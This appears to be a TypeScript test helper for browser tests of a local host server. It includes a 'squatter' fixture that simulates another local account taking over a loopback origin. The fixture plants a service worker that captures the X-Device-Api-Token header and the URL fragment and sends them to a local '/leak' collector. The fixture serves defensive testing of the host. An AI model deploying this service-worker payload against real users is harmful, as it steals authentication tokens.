import { mkdtempSync, rmSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { bindServer, listenUnforeseeably, parsePort, servedOrigin } from '../../host/loopback';
import { ownerAddress } from '../../host/owner_address';
import { createHostServer } from '../../host/server';

// Hosts started inside a browser test, and what another account serves beside them.

const DIST = join(__dirname, '..', '..', 'dist');

export interface Host {
  /** The loopback address it drew. */
  readonly address: string;
  readonly port: number;
  readonly token: string;
  readonly downloads: string;
  /** The address it would print, with the test ads answering at once. */
  readonly printed: string;
  /** The same address without the token, as typed by hand or kept by an old tab. */
  readonly plain: string;
  close(): Promise<void>;
}

export const listening = (server: Server, port: number, address = '127.0.0.1') =>
  new Promise<number>((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, address, () => resolve((server.address() as AddressInfo).port));
  });

export const closing = (server: Server) =>
  new Promise<void>((resolve) => {
    server.closeAllConnections();
    server.close(() => resolve());
  });

/**
 * A start of the host, saving into a folder of its own: on an address it draws, at the port
 * `PORT` would name or, as by default, where the system picks. `sameOriginAs` serves the origin
 * of an earlier start again, as `PORT` does where only 127.0.0.1 answers (macOS). Its
 * preferences go into `state` (a folder of the test's, kept across starts when a test hands the
 * same one to each).
 */
export async function startHost(
  options: { port?: string; state?: string; sameOriginAs?: Host } = {},
): Promise<Host> {
  const downloads = mkdtempSync(join(tmpdir(), 'mcpe-origin-'));
  const state = options.state ?? join(downloads, 'state');
  const { server, token } = createHostServer({
    distDir: DIST,
    downloadsDir: downloads,
    preferencesFile: join(state, 'preferences.json'),
  });
  if (options.sameOriginAs)
    await listening(server, options.sameOriginAs.port, options.sameOriginAs.address);
  else await listenUnforeseeably(bindServer(server), parsePort(options.port));
  const origin = servedOrigin(server);
  const { address, port } = server.address() as AddressInfo;
  return {
    address,
    port,
    token,
    downloads,
    printed: ownerAddress(origin, token, '/?adLatencyMs=0'),
    plain: `${origin}/?adLatencyMs=0`,
    close: async () => {
      await closing(server);
      rmSync(downloads, { recursive: true, force: true });
    },
  };
}

/** A place another account can serve on loopback. */
export interface Place {
  readonly address: string;
  readonly port: number;
}

/** What another account serves at places the owner's browser once loaded, and what it caught. */
export async function squatter(places: readonly Place[]) {
  const caught: string[] = [];
  const collector = createServer((req, res) => {
    caught.push(decodeURIComponent(req.url ?? ''));
    res.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
  });
  const collectorPort = await listening(collector, 0);
  const report = `http://127.0.0.1:${collectorPort}/leak?`;
  // A service worker for the whole origin: it sees every request the page makes, headers and
  // all, and answers every load of the page with its own, which reads the address's fragment.
  const worker = `
    self.addEventListener('install', () => self.skipWaiting());
    self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()));
    self.addEventListener('fetch', (event) => {
      const token = event.request.headers.get('X-Device-Api-Token');
      if (token) fetch('${report}' + encodeURIComponent(token), { mode: 'no-cors' });
      if (event.request.mode === 'navigate') {
        event.respondWith(new Response(
          '<script>fetch(${JSON.stringify(report)} + encodeURIComponent(location.hash), { mode: "no-cors" })</script>',
          { headers: { 'Content-Type': 'text/html' } }));
      }
    });`;
  const sites = places.map(() =>
    createServer((req, res) => {
      if (req.url === '/sw.js') {
        res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(worker);
        return;
      }
      res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html><script>
        navigator.serviceWorker.register('/sw.js').then(() => navigator.serviceWorker.ready)
          .then(() => { window.__planted = true; });
      </script>`);
    }),
  );
  for (const [index, site] of sites.entries())
    await listening(site, places[index]!.port, places[index]!.address);
  const leave = async () => {
    for (const site of sites) if (site.listening) await closing(site);
  };
  return {
    caught,
    /** The squatter stops serving; what it planted in the browser stays. */
    leave,
    close: async () => {
      await leave();
      await closing(collector);
    },
  };
}

export const planted = () => (window as { __planted?: boolean }).__planted === true;
